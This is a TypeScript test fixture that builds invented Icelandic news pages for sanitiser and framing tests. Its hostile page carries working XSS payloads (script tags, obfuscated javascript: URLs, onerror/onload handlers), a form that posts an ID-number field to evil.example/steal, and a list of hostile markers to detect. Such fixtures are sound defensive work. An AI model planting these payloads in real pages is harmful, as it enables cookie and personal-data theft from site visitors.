// Invented article pages for tests: a plain one, one full of hostile content, and the framing headers a
// publisher may send. No real outlet's text or address.

/** Paragraphs of an invented article, each long enough to read as body text. */
export const ARTICLE_PARAGRAPHS = [
  "Bæjarstjórn Hvalvíkur samþykkti í gær að reisa nýja göngubrú yfir ána við gamla frystihúsið. Brúin á að tengja hverfin tvö sem hafa verið aðskilin frá því að gamla brúin var rifin fyrir þremur árum.",
  "Framkvæmdir hefjast í vor og er gert ráð fyrir að þeim ljúki fyrir haustið. Kostnaður er áætlaður um tvö hundruð milljónir króna og skiptist hann milli bæjarins og ríkisins.",
  "Íbúar hafa lengi beðið eftir brúnni og segja formenn beggja hverfisfélaganna að hún muni breyta miklu fyrir börn sem ganga í skóla hinum megin árinnar.",
];

/** A publisher's article page: navigation and footer around the article's heading, picture and text. */
export function articlePageHtml(
  heading: string,
  body: string = ARTICLE_PARAGRAPHS.map((p) => `<p>${p}</p>`).join("\n"),
): string {
  return `<!doctype html>
<html lang="is"><head><meta charset="utf-8"><title>${heading}</title>
<meta property="og:image" content="/myndir/forsida.jpg"></head>
<body>
<nav><a href="/">Forsíða</a> <a href="/innlent">Innlent</a> <a href="/erlent">Erlent</a></nav>
<main><article>
<h1>${heading}</h1>
<figure><img src="/myndir/bru.jpg" alt="Brúin"><figcaption>Teikning af brúnni.</figcaption></figure>
${body}
</article></main>
<footer><p>Öll réttindi áskilin. Útgefandi: Hvalvíkurfréttir ehf.</p></footer>
</body></html>`;
}

/** Text that a hostile page hides in its markup; none of it may survive sanitising. */
export const HOSTILE_MARKERS = [
  "<script",
  "alert(",
  "javascript:",
  "onerror",
  "onclick",
  "onload",
  "<form",
  "<input",
  "<button",
  "<iframe",
  "<frame",
  "<object",
  "<embed",
  "<style",
  "style=",
  "<svg",
  "<meta",
  "<base",
  "<link",
  "srcset",
  "data:",
  "evil.example/frame",
];

/** An article whose markup holds every kind of hostile content, around a readable text. */
export function hostileArticlePage(heading: string): string {
  const [first, second, third] = ARTICLE_PARAGRAPHS;
  return articlePageHtml(
    heading,
    `<script>alert(document.cookie)</script>
<p onclick="alert(1)" style="color:red">${first} <a href="javascript:alert(2)">Smelltu hér</a>
 <a href="JaVaScRiPt:alert(3)">eða hér</a> <a href="&#106;avascript:alert(4)">eða þar</a>
 <a href="/tengd-frett" onmouseover="alert(5)">Tengd frétt</a> <a href="//evil.example/protocol">Annað</a></p>
<img src="/myndir/hus.jpg" onerror="alert(6)" srcset="/myndir/hus-2x.jpg 2x" alt="Hús">
<img src="data:image/png;base64,iVBORw0KGgo=" alt="">
<img src="javascript:alert(7)" alt="">
<form action="https://evil.example/steal" method="post"><input name="kennitala"><button>Senda</button></form>
<iframe src="https://evil.example/frame"></iframe><frameset><frame src="https://evil.example/frame"></frameset>
<object data="https://evil.example/frame"></object><embed src="https://evil.example/frame">
<style>body{display:none}</style><link rel="stylesheet" href="https://evil.example/s.css">
<meta http-equiv="refresh" content="0;url=https://evil.example/frame"><base href="https://evil.example/">
<svg onload="alert(8)"><script>alert(9)</script></svg>
<p>${second}</p>
<p>${third}<img src=x onerror=alert(10)></p>`,
  );
}

/** A framing rule of a publisher's page: the headers sent, and whether a frame on another origin may show it. */
export interface FramingCase {
  name: string;
  headers: Record<string, string>;
  framable: boolean;
}

/** The framing headers a publisher's article may carry. */
export const FRAMING_CASES: readonly FramingCase[] = [
  { name: "no framing header", headers: {}, framable: true },
  { name: "X-Frame-Options: DENY", headers: { "x-frame-options": "DENY" }, framable: false },
  { name: "X-Frame-Options: SAMEORIGIN", headers: { "x-frame-options": "SAMEORIGIN" }, framable: false },
  {
    name: "frame-ancestors 'none'",
    headers: { "content-security-policy": "default-src 'self'; frame-ancestors 'none'" },
    framable: false,
  },
  {
    name: "frame-ancestors naming another host",
    headers: { "content-security-policy": "frame-ancestors https://partner.example" },
    framable: false,
  },
];
